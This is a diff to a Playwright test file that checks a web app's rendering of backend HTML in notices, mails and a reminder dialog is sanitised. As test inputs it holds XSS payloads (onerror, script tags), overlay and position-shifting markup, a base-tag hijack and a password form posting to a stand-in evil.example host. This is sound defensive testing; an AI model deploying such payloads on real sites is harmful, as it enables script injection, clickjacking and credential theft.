@@ -1,5 +1,6 @@
 import type { Page } from '@playwright/test'
-import { expect, test } from '../fixtures'
+import { control, expect, longestTaskSince, test, watchLongTasks } from '../fixtures'
+import { openFilledVerification } from '../cashier/cashier'
 import { hideNews, openHome } from '../home/session'
 import { openMemberPage } from '../memberFunction/memberPages'
 
@@ -27,6 +28,62 @@ async function openNotice(page: Page, sContent0: string, beforeOpen?: () => Prom
 
 const PIXEL = 'data:image/gif;base64,R0lGODlhAQABAAAAACH5BAEKAAEALAAAAAABAAEAAAICTAEAOw=='
 
+// Markup that would draw itself over the controls around its box, or move the page's base address.
+const MOVERS = [
+  '<p style="position: relative; top: -2000px; left: -50px">上移</p>',
+  '<p style="inset: -900px auto auto -900px; position: relative">內縮</p>',
+  '<p style="transform: translateY(-3000px) scale(30)">變形</p>',
+  '<p style="translate: 0 -900px; rotate: 90deg; scale: 20">平移</p>',
+  '<p style="margin-top: -3000px; margin-inline-start: -400px">負邊距</p>',
+  '<p style="--m: -3000px; margin: var(--m) 0 0">變數邊距</p>',
+  '<base href="https://evil.example/">',
+]
+
+/** What markup in `box` did to the page: moved, restyled, clobbered or ran. */
+function inspectMarkup(box: Element) {
+  const inside = [...box.querySelectorAll('*')].filter((el) => el !== box.firstElementChild)
+  const styles = inside.map((el) => getComputedStyle(el))
+  return {
+    classes: inside.filter((el) => el.hasAttribute('class')).length,
+    outOfFlow: styles
+      .filter((s) => !['static', 'relative'].includes(s.position) || (s.zIndex !== 'auto' && +s.zIndex > 10))
+      .map((s) => `${s.position} ${s.zIndex}`),
+    moved: inside
+      .map((el) => (el as HTMLElement).style)
+      .flatMap((s) =>
+        ['top', 'left', 'right', 'bottom', 'transform', 'translate', 'rotate', 'scale'].filter((name) =>
+          s.getPropertyValue(name),
+        ),
+      )
+      .concat(
+        styles.flatMap((s) =>
+          ['marginTop', 'marginLeft', 'marginRight', 'marginBottom'].filter(
+            (name) => parseFloat(s[name as 'marginTop']) < 0,
+          ),
+        ),
+      ),
+    ids: inside.map((el) => el.id || el.getAttribute('name')).filter(Boolean),
+    base: document.querySelectorAll('base').length,
+    baseURI: document.baseURI.startsWith(location.origin),
+    cordova: typeof (window as { cordova?: unknown }).cordova,
+    webkit: document.getElementsByName('webkit').length,
+    bodyShown: getComputedStyle(document.body).display !== 'none',
+    pwned: (window as { __pwned?: unknown }).__pwned,
+  }
+}
+
+/** The button is on screen and a press at its centre reaches it, not markup drawn over it. */
+async function expectReachable(button: ReturnType<Page['locator']>) {
+  await expect(button).toBeInViewport()
+  expect(
+    await button.evaluate((el) => {
+      const box = el.getBoundingClientRect()
+      const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2)
+      return !!hit && (hit === el || el.contains(hit))
+    }),
+  ).toBe(true)
+}
+
 test.describe('backend markup', () => {
   test('can neither restyle, cover, post from nor clobber the app', async ({ page }) => {
     const vectors = [
@@ -43,6 +100,7 @@ test.describe('backend markup', () => {
       '<select><option>選項</option></select><textarea>文字</textarea>',
       `<img id="cordova" src="${PIXEL}" alt=""><a name="webkit" href="#/main">連結</a>`,
       `<img src="x" onerror="window.__pwned = 1"><svg><style><img src=x onerror="window.__pwned = 2"></style></svg>`,
+      ...MOVERS,
     ]
     const content = await openNotice(page, vectors.join(''))
     await expect(content).toContainText('活動規則')
@@ -50,28 +108,17 @@ test.describe('backend markup', () => {
       0,
     )
 
-    const found = await content.evaluate((box) => {
-      const inside = [...box.querySelectorAll('*')].filter((el) => el !== box.firstElementChild)
-      return {
-        classes: inside.filter((el) => el.hasAttribute('class')).length,
-        outOfFlow: inside
-          .map((el) => getComputedStyle(el))
-          .filter(
-            (s) => !['static', 'relative'].includes(s.position) || (s.zIndex !== 'auto' && +s.zIndex > 10),
-          )
-          .map((s) => `${s.position} ${s.zIndex}`),
-        ids: inside.map((el) => el.id || el.getAttribute('name')).filter(Boolean),
-        cordova: typeof (window as { cordova?: unknown }).cordova,
-        webkit: document.getElementsByName('webkit').length,
-        bodyShown: getComputedStyle(document.body).display !== 'none',
-        spanColour: getComputedStyle(box.querySelector('span')!).color,
-        pwned: (window as { __pwned?: unknown }).__pwned,
-      }
-    })
+    const found = {
+      ...(await content.evaluate(inspectMarkup)),
+      spanColour: await content.evaluate((box) => getComputedStyle(box.querySelector('span')!).color),
+    }
     expect(found).toEqual({
       classes: 0,
       outOfFlow: [],
+      moved: [],
       ids: ['user-content-cordova', 'user-content-webkit'],
+      base: 0,
+      baseURI: true,
       cordova: 'undefined',
       webkit: 0,
       bodyShown: true,
@@ -81,21 +128,74 @@ test.describe('backend markup', () => {
     // The notice stays inside its board.
     const board = (await page.locator('[data-alert="isNewsContentAlert"] [role="dialog"]').boundingBox())!
     expect(board.width).toBeLessThanOrEqual(page.viewportSize()!.width)
-    await expect(
+    await expectReachable(
       page.locator('[data-alert="isNewsContentAlert"]').getByRole('button', { name: '關閉頁面' }),
-    ).toBeVisible()
+    )
+  })
+
+  test('in a mail: the title stays text, the body can neither run, restyle nor cover', async ({
+    page,
+    request,
+  }) => {
+    const title = '<img src=x onerror="window.__pwned = 3">標題<b>粗</b>'
+    const body = [
+      '<p>信件<span style="color: #e0b252">內文</span></p>',
+      '<script>window.__pwned = 4</script><style>body { display: none }</style>',
+      '<div style="position: fixed; inset: 0; z-index: 2147483647; background: #000">蓋住</div>',
+      '<form action="https://evil.example/steal"><input name="sPasswd"><button>送出</button></form>',
+      `<img src="x" onerror="window.__pwned = 5"><a name="webkit" href="#/main">連結</a>`,
+      ...MOVERS,
+    ].join('')
+    await page.route(/\/member\/mail_box\.php/, async (route) => {
+      const response = await route.fetch()
+      const reply = await response.json()
+      const [first] = Object.values(reply.dataList) as Record<string, unknown>[]
+      Object.assign(first, { sTitle0: title, sContent0: body })
+      await route.fulfill({ response, body: JSON.stringify(reply) })
+    })
+    await openMemberPage(page, request, 'demo01', 'MemberMail')
+    await page.getByTestId('mail-row').first().getByTestId('mail-title').click()
+    const alert = page.locator('[data-alert="isMailBoxAlert"]')
+    await expect(alert.getByTestId('mail-content-title')).toHaveText(title)
+    const content = alert.getByTestId('mail-content-body')
+    await expect(content).toContainText('信件內文')
+    await expect(content.locator('script, style, form, input, button, img[onerror]')).toHaveCount(0)
+    expect(await content.evaluate(inspectMarkup)).toEqual({
+      classes: 0,
+      outOfFlow: [],
+      moved: [],
+      ids: ['user-content-webkit'],
+      base: 0,
+      baseURI: true,
+      cordova: 'undefined',
+      webkit: 0,
+      bodyShown: true,
+      pwned: undefined,
+    })
+    await expectReachable(alert.getByRole('button', { name: '關閉頁面' }))
+  })
+
+  test('in the system reminder: its close button stays in sight and reachable', async ({ page, request }) => {
+    const form = await openFilledVerification(page, request)
+    // Below the text, boxes that would slide over the button under them.
+    const covers = [
+      '<div style="transform: translateY(40px); height: 200px; background: #000; position: relative; z-index: 5">蓋住</div>',
+      '<div style="position: relative; top: 60px; height: 200px; background: #000; margin-bottom: -260px">蓋住</div>',
+    ]
+    const sMsg = `<p>認證失敗<span style="color: #fff226">請重試</span></p>${MOVERS.join('')}${covers.join('')}`
+    await control.failPath('member/verifyrealname.php', { body: JSON.stringify({ nError: 1, sMsg }) })
+    await form.getByRole('button', { name: '下一步' }).click()
+    const reminder = page.getByRole('dialog', { name: '系統提醒' })
+    await expect(reminder).toContainText('認證失敗請重試')
+    const text = reminder.locator('.reminder-text')
+    expect((await text.evaluate(inspectMarkup)).moved).toEqual([])
+    await expectReachable(reminder.getByRole('button', { name: '關閉頁面' }))
   })
 
   test('a 1 MB notice with a stray "<" is drawn in one short task', async ({ page }) => {
     // The tag the "<" opens runs to the end: every following space used to cost a rescan of the rest.
     const text = `<p>規則：儲值滿 1000 <a${' '.repeat(1_000_000)}</p><p>以上為活動規則。</p>`
-    await page.addInitScript(() => {
-      const tasks: { start: number; ms: number }[] = []
-      ;(window as unknown as { __tasks: typeof tasks }).__tasks = tasks
-      new PerformanceObserver((list) =>
-        list.getEntries().forEach((e) => tasks.push({ start: e.startTime, ms: e.duration })),
-      ).observe({ type: 'longtask' })
-    })
+    await watchLongTasks(page)
     let from = 0
     const content = await openNotice(page, text, async () => {
       await page.waitForLoadState('networkidle')
@@ -103,16 +203,7 @@ test.describe('backend markup', () => {
     })
     await expect(content).toContainText('以上為活動規則。')
     await expect(content).toContainText('規則：儲值滿 1000')
-    const longest = await page.evaluate(
-      (from) =>
-        Math.max(
-          0,
-          ...(window as unknown as { __tasks: { start: number; ms: number }[] }).__tasks
-            .filter((task) => task.start >= from)
-            .map((task) => task.ms),
-        ),
-      from,
-    )
+    const longest = await longestTaskSince(page, from)
     console.log(`longest task while opening the 1 MB notice: ${Math.round(longest)} ms`)
     // Well under 200 ms on an idle machine; the bound leaves room for a loaded one and still fails a pass
     // that rescans the rest of the text (seconds for 80 KB).
